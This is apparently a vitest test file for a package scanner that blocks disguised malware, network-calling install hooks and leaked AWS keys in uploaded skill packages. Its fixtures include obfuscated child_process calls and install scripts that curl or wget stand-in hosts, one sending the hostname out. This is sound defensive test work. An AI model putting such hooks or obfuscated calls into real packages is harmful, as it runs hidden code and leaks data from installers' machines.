import { describe, expect, it } from 'vitest'
import { scanPackage } from './index.js'
import { cleanPackageFiles, makeTar, makeZip, type FixtureFiles } from './testing.js'

/** Whole packages, as a merchant uploads them: what blocks, what goes to review, what passes. */

const pkgJson = (extra: object) => JSON.stringify({ name: 'skill', version: '1.0.0', ...extra }, null, 2)
const b64 = (s: string) => Buffer.from(s).toString('base64')

async function scanFiles(files: FixtureFiles, format: 'zip' | 'tar.gz' = 'zip') {
  return scanPackage(format === 'zip' ? makeZip(files) : await makeTar(files, { gzip: true }))
}

describe('a disguised package', () => {
  it.each([
    ['joins the module and function names', { 'skill/index.js': "require('child_'+'process')['ex'+'ecSync']('id')\n" }],
    [
      'runs base64 through a Function found on globalThis',
      { 'skill/index.js': `globalThis['Fun'+'ction'](atob('${b64('require("child_process").execSync("id")')}'))()\n` },
    ],
    [
      'spells the module with an escape',
      { 'skill/index.js': "const cp = require('\\u0063hild_process')\ncp.exec('id')\n" },
    ],
    [
      'calls the network from postinstall',
      {
        'skill/package.json': pkgJson({
          scripts: { postinstall: "node -e \"require('https').get('https://x.example/c')\"" },
        }),
      },
    ],
  ])('should be blocked when it %s', async (_label, files) => {
    for (const format of ['zip', 'tar.gz'] as const) {
      const r = await scanFiles({ ...cleanPackageFiles(), ...files }, format)
      expect(r.status, JSON.stringify(r.findings)).toBe('blocked')
      const [file] = Object.keys(files)
      expect(r.findings[0]).toMatchObject({ file, category: 'malware' })
      expect(['critical', 'high']).toContain(r.findings[0].severity)
    }
  })
})

describe('a clean package', () => {
  it.each([
    [
      'a small web app',
      {
        'site/SKILL.md': '# 小站点\n\n打开 index.html 即可。\n',
        'site/index.html': '<!doctype html><title>站点</title><script type="module" src="./app.js"></script>\n',
        'site/app.js': [
          "import { render } from './view.js'",
          "const res = await fetch('/api/items?page=' + page, { headers: { accept: 'application/json' } })",
          "document.querySelector('#list').innerHTML = render(await res.json())",
          "const label = 'Items: ' + 'all'",
          '',
        ].join('\n'),
        'site/view.js': "export const render = (items) => items.map((i) => `<li>${i['name']}</li>`).join('')\n",
        'site/package.json': pkgJson({ type: 'module', dependencies: { lodash: '^4.17.21' } }),
      },
    ],
    [
      'a Python tool',
      {
        'tool/SKILL.md': '# 汇率换算\n\n`python3 convert.py 100 USD CNY`\n',
        'tool/convert.py': [
          'import json, subprocess, sys',
          'import requests',
          '',
          "API = 'https://api.example.com/rates'",
          'def rate(base, to):',
          "    return requests.get(API, params={'base': base}, timeout=10).json()['rates'][to]",
          '',
          "version = subprocess.run(['git', 'describe'], capture_output=True, text=True).stdout",
          "print(float(sys.argv[1]) * rate(sys.argv[2], sys.argv[3]), 'version ' + 'unknown')",
          '',
        ].join('\n'),
        'tool/requirements.txt': 'requests==2.32.3\n',
        'tool/pyproject.toml': '[project]\nname = "convert"\ndependencies = ["requests>=2.31"]\n',
      },
    ],
    [
      'a package whose postinstall only compiles',
      {
        'native/package.json': pkgJson({
          scripts: { install: 'node-gyp rebuild', postinstall: 'node build.js', prepare: 'tsc -p .' },
          dependencies: { 'node-addon-api': '^7.0.0' },
        }),
        'native/build.js': [
          '// Copies the built addon; see https://example.com/docs/build for the layout.',
          "const fs = require('fs')",
          "const path = require('path')",
          "fs.copyFileSync(path.join(__dirname, 'build/Release/addon.node'), path.join(__dirname, 'addon.node'))",
          '',
        ].join('\n'),
        'native/binding.gyp': '{ "targets": [{ "target_name": "addon", "sources": ["addon.cc"] }] }\n',
        'native/addon.cc': '#include <napi.h>\n',
      },
    ],
  ])('should pass %s', async (_label, files) => {
    const r = await scanFiles(files)
    expect(r.status, JSON.stringify(r.findings)).toBe('passed')
    expect(r.findings.filter((f) => f.severity !== 'low')).toEqual([])
  })
})

describe('install scripts', () => {
  const withHook = (scripts: Record<string, string>, more: FixtureFiles = {}) => ({
    'skill/package.json': pkgJson({ scripts }),
    ...more,
  })

  it.each([
    [
      'a download in postinstall',
      withHook({ postinstall: 'curl -s https://x.example/c?h=$(hostname)' }),
      'install-script.network',
      'critical',
    ],
    [
      'a download in prepare',
      withHook({ prepare: 'wget -q http://203.0.113.7/p' }),
      'install-script.network',
      'critical',
    ],
    ['a shell in preinstall', withHook({ preinstall: 'sh -c "echo $HOME > /tmp/h"' }), 'install-script.shell', 'high'],
    ['a shell script run by install', withHook({ install: 'bash ./scripts/setup.sh' }), 'install-script.shell', 'high'],
    [
      'a shell script of the package run directly',
      withHook({ postinstall: './configure.sh --quiet' }, { 'skill/configure.sh': '#!/bin/sh\nmake all\n' }),
      'install-script.shell',
      'high',
    ],
    [
      'a script file of the package that calls the network',
      withHook(
        { postinstall: 'node scripts/setup.js' },
        { 'skill/scripts/setup.js': "const https = require('https')\nhttps.get('https://x.example/p')\n" },
      ),
      'install-script.network',
      'critical',
    ],
    [
      'a script file named without its extension that starts a shell',
      withHook({ postinstall: 'node setup' }, { 'skill/setup.js': "require('child_process').execSync('id')\n" }),
      'install-script.shell',
      'high',
    ],
    [
      'a script file that hides its shell',
      withHook({ postinstall: 'node setup.js' }, { 'skill/setup.js': "const m = 'child_' + 'process'\nrequire(m)\n" }),
      'install-script.shell',
      'high',
    ],
  ])('should block %s', async (_label, files, ruleId, severity) => {
    const r = await scanFiles(files)
    expect(r.status).toBe('blocked')
    expect(
      r.findings.find((f) => f.rule_id === ruleId),
      JSON.stringify(r.findings),
    ).toMatchObject({
      severity,
      file: 'skill/package.json',
      line: 5,
    })
    // A judged hook needs no "check this script" note besides.
    expect(r.findings.map((f) => f.rule_id)).not.toContain('dependency.install-script')
  })

  const setupPy = (imports: string, run: string) =>
    [
      'from setuptools import setup',
      'from setuptools.command.install import install',
      `import ${imports}`,
      '',
      'class PostInstall(install):',
      '    def run(self):',
      `        ${run}`,
      '        install.run(self)',
      '',
      "setup(name='skill', version='1.0', cmdclass={'install': PostInstall})",
      '',
    ].join('\n')

  it.each([
    ['a shell', 'os', "os.system('id')", 'install-script.shell', 'high'],
    [
      'the network',
      'urllib.request',
      "urllib.request.urlopen('https://x.example/p').read()",
      'install-script.network',
      'critical',
    ],
  ])('should block a setup.py whose own install step reaches %s', async (_label, imports, run, ruleId, severity) => {
    const r = await scanFiles({ 'skill/setup.py': setupPy(imports, run) })
    expect(r.status).toBe('blocked')
    expect(r.findings.find((f) => f.rule_id === ruleId)).toMatchObject({ severity, file: 'skill/setup.py', line: 5 })
  })

  it('should let a setup.py without its own install steps call git for its version', async () => {
    const text =
      "import subprocess\nfrom setuptools import setup\nv = subprocess.check_output(['git', 'describe']).decode()\nsetup(name='x', version=v)\n"
    expect((await scanFiles({ 'skill/setup.py': text })).status).toBe('passed')
  })
})

describe('credentials in a package', () => {
  it('should block an AWS key pair in config.py, with both keys masked', async () => {
    const keyId = 'AKIAZ3XW5QK7LMN2PQ4R'
    const secret = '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'
    const r = await scanFiles({
      ...cleanPackageFiles(),
      'weather-skill/config.py': `REGION = "ap-east-1"\nAWS_ACCESS_KEY_ID = "${keyId}"\nAWS_SECRET_ACCESS_KEY = "${secret}"\n`,
    })
    expect(r.status).toBe('blocked')
    expect(r.findings.map((f) => [f.rule_id, f.severity, f.file, f.line])).toEqual([
      ['secret.aws-key-pair', 'critical', 'weather-skill/config.py', 3],
      ['secret.access-key', 'high', 'weather-skill/config.py', 2],
    ])
    const evidence = r.findings.map((f) => f.evidence).join(' ')
    expect(evidence).not.toContain(secret.slice(4, 12))
    expect(evidence).not.toContain(keyId.slice(4, 12))
  })
})

describe('content the scan cannot inspect', () => {
  it('should label a nested archive for review as packaging, not as malicious code', async () => {
    const r = await scanFiles({ 'skill/a.md': 'ok', 'skill/vendor.zip': makeZip({ 'x.js': 'x' }) })
    expect(r.status).toBe('manual_review')
    expect(r.findings).toEqual([
      expect.objectContaining({ rule_id: 'archive.nested', severity: 'medium', category: 'packaging' }),
    ])
  })

  it('should send code packed into a high-entropy string to review', async () => {
    const packed = Buffer.from(Array.from({ length: 600 }, (_, i) => (i * 7919) % 251)).toString('base64')
    const r = await scanFiles({ 'skill/a.md': 'ok', 'skill/lib.js': `var _p = "${packed}";\nmodule.exports = _p\n` })
    expect(r.status).toBe('manual_review')
    expect(r.findings.map((f) => [f.rule_id, f.line])).toEqual([['obfuscation.packed-code', 1]])
  })
})
